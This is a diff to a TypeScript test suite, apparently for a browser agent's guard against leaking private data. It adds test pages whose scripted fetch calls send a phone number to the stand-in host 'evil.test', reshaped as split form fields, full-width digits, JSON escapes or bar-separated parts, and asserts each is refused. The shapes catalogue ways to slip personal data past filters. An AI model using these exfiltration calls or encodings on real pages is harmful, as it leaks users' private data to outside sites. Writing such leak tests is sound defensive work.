@@ -22,13 +22,20 @@ const SENDS: Array<[string, string, number]> = [
   // the page's own site gets the cookie with its next request
   ['쿠키에', "document.cookie = 'note=' + v + '; path=/s/cookie'; fetch('/s/cookie')", 1],
 ];
+// [button, what the page sends to the other site in one request (`v` the number in its field)]
+const SHAPES: Array<[string, string]> = [
+  ['세 칸 양식으로', "fetch(evil + '/s/shape', { method: 'POST', body: new URLSearchParams({ tel1: v.slice(0, 3), tel2: v.slice(4, 8), tel3: v.slice(9) }) })"],
+  ['넓은 숫자로', String.raw`fetch(evil + '/s/shape?v=' + v.replace(/\d/g, (d) => String.fromCharCode(0xff10 + +d)))`],
+  ['JSON 탈출 글자로', String.raw`fetch(evil + '/s/shape', { method: 'POST', body: '{"v":"' + [...v].map((c) => '\\u' + c.charCodeAt(0).toString(16).padStart(4, '0')).join('') + '"}' })`],
+  ['막대 사이로', "fetch(evil + '/s/shape?v=' + v.split('-').join('|'))"],
+];
 const sendsPage = (number: string) =>
   html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
-  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
+  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}${SHAPES.map(([name], i) => `<button data-i="${SENDS.length + i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
   <script>const evil = 'http://evil.test:' + location.port;
   const halves = (v) => [v.slice(0, 8), v.slice(8)];
   const socket = (path, text) => new Promise((done) => { const s = new WebSocket(evil.replace('http', 'ws') + path); s.onopen = () => { s.send(text); setTimeout(done, 100); }; s.onerror = done; });
-  const on = [${SENDS.map(([, js]) => `(v) => { ${js} }`).join(', ')}];
+  const on = [${[...SENDS.map(([, js]) => js), ...SHAPES.map(([, js]) => js)].map((js) => `(v) => { ${js} }`).join(', ')}];
   for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);</script>`);
 
 // [button, what the page posts to the other site (`v` the number in its field), whether it is refused]
@@ -123,6 +130,19 @@ describe('a value sent to another site backwards or in pieces', () => {
     assert.equal(got.length, 1);
     assert.doesNotMatch(digits(got.map((e) => e.body).join('')), /01023456789/);
   });
+});
+
+// A page writes a value in its own shape: in the separate fields of a form, in other digits, as
+// escapes, with other marks between its parts. Each is the value; the page's own number written
+// the same way still goes.
+describe('a value in the shape a page writes it in', () => {
+  for (const [name] of SHAPES)
+    test(`${name}: refused, and the page's own number goes`, async () => {
+      const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
+      assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/shape').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
+      const own = await pressAfterRead('/own', name, () => rig.site.got('evil', '/s/shape').length > 0);
+      assert.deepEqual([own.status, rig.site.got('evil', '/s/shape').length], ['ok', 1], JSON.stringify(own));
+    });
 });
 
 // A body is read as the site will read it: a compressed one inflated (within a bound), the agent's
